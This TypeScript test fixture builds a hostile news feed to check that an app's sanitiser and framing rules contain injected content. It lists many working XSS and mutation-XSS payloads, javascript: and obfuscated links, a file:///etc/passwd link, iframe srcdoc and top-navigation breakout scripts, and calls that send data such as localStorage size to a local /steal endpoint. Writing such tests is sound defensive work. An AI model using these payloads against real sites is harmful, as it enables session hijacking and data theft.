// Feed items that try to break out of the app: script, event attributes, script links, frames from other
// origins, forms, styles, mutation tricks, an over-long title, an off-site link and a page that refuses
// framing. Every payload that runs sets `__pwned` (or calls home to /steal) so a test can tell.
// Served ahead of the friendly items only while the feed is switched to hostile (a control).
import type { NewsWire } from "./news";

const HOSTILE_SLUGS = { scripts: "upozorenje-skripte", frames: "upozorenje-okviri" } as const;
/** A page of the brand site that refuses to be framed. */
export const UNFRAMABLE_PATH = "vijesti/zatvorena-stranica";
/** A page of the brand site, framed as allowed, that tries to take over whatever frames it. */
export const BREAKOUT_PATH = "okvir/izlaz";
export const OFFSITE_URL = "https://vanjski.example/clanak";

export const LONG_TITLE =
  "Upozorenje: vrlo dug naslov koji se na kartici ne može smjestiti u dva reda, pa tamo završava trotačkom, " +
  "a u članku se vidi cijeli, sve do posljednje riječi";

export interface HostileFeedOptions {
  /** The service's own base, "http://HOST:PORT/". */
  base: string;
  /** The app's origin, to offer a frame of it; empty when unknown. */
  appOrigin: string;
}

/** The same service under its other loopback name: a host that is not on the frame allow-list. */
function otherHost(base: string): string {
  const url = new URL(base);
  url.hostname = url.hostname === "localhost" ? "127.0.0.1" : "localhost";
  return url.href;
}

export function hostileNewsJson({ base, appOrigin }: HostileFeedOptions): NewsWire[] {
  const steal = `${base}steal?`;
  return [
    {
      img: "data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='window.__pwned=\"img\"'/>",
      thumb: "javascript:window.__pwned='thumb'",
      article: `${base}vijesti/${HOSTILE_SLUGS.scripts}`,
      title: `${LONG_TITLE}<script>window.__pwned="title-script"</script><img src="x" onerror="window.__pwned='title-onerror'">`,
      shortdescription:
        `<a href="javascript:window.__pwned='summary-js'">javascript</a> i ` +
        `<a href="data:text/html,<script>alert('data')</script>">data</a>\r\nu drugom redu`,
      description: [
        "<p>Tekst s pokušajima napada.</p>",
        `<script>window.__pwned="script"</script>`,
        `<img src="x" onerror="window.__pwned='onerror'; fetch('${steal}'+localStorage.length)">`,
        `<svg onload="window.__pwned='svg'"><circle r="1"/></svg>`,
        `<style>body{display:none}</style>`,
        `<div style="position:fixed;inset:0;background:red">prekrivač</div>`,
        `<form action="${steal}form"><input name="lozinka" value="x"><button>Pošalji</button></form>`,
        `<base href="${steal}base/">`,
        `<meta http-equiv="refresh" content="0;url=${steal}refresh">`,
        `<iframe src="${base}video/embed/1"></iframe>`,
        `<object data="${steal}object"></object><embed src="${steal}embed">`,
        `<noscript><p title="</noscript><img src=x onerror=window.__pwned='mxss'>"></p></noscript>`,
        `<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned='mxss-math'></style></mglyph></table></mtext></math>`,
        `<p><a href="javascript:window.__pwned='link-js'">skripta</a> `,
        `<a href="&#106;ava&#x09;script:window.__pwned='link-entity'">skripta 2</a> `,
        `<a href="data:text/html,<script>alert(1)</script>">podaci</a> `,
        `<a href="file:///etc/passwd">datoteka</a> `,
        `<a href="intent://scan/#Intent;scheme=zxing;end">aplikacija</a> `,
        `<a href="${OFFSITE_URL}">vanjski link</a> `,
        `<a href="/${UNFRAMABLE_PATH}">zatvorena stranica</a> `,
        `<a href="/${BREAKOUT_PATH}" onclick="window.__pwned='onclick'">okvir koji bježi</a></p>`,
      ].join(""),
      video: [
        `<iframe src="${otherHost(base)}video/embed/1"></iframe>`,
        appOrigin === "" ? "" : `<iframe src="${appOrigin}/"></iframe>`,
        `<iframe src="javascript:parent.__pwned='frame-js'"></iframe>`,
        `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`,
      ].join(""),
    },
    {
      img: `${base}img/news/4`,
      thumb: `${base}img/news/4/format/thumbnail/img_compression/80/width/640/height/360`,
      article: `${base}vijesti/${HOSTILE_SLUGS.frames}`,
      title: "Upozorenje: okvir koji pokušava izaći",
      shortdescription: "Ugrađena stranica pokušava preuzeti aplikaciju.",
      description: `<p>Pogledajte <a href="/${BREAKOUT_PATH}">stranicu okvira</a>.</p>`,
      video: `<iframe src="${base}${BREAKOUT_PATH}" width="560" height="315" allow="autoplay; geolocation" sandbox="allow-top-navigation allow-modals" allowfullscreen></iframe>`,
    },
  ];
}

/** The page that tries to take over its framer: it runs (it sets its title), but reaches nothing. */
export function breakoutPage(base: string): string {
  return `<!doctype html><html lang="bs"><head><meta charset="utf-8"><title>okvir</title></head><body><h1>Okvir</h1><script>
document.title = "ran";
try { parent.__pwned = "frame-parent"; } catch (e) {}
try { parent.document.body.innerHTML = "preuzeto"; } catch (e) {}
try { top.location.href = ${JSON.stringify(`${base}hijacked`)}; } catch (e) {}
try { alert("okvir"); } catch (e) {}
</script></body></html>`;
}
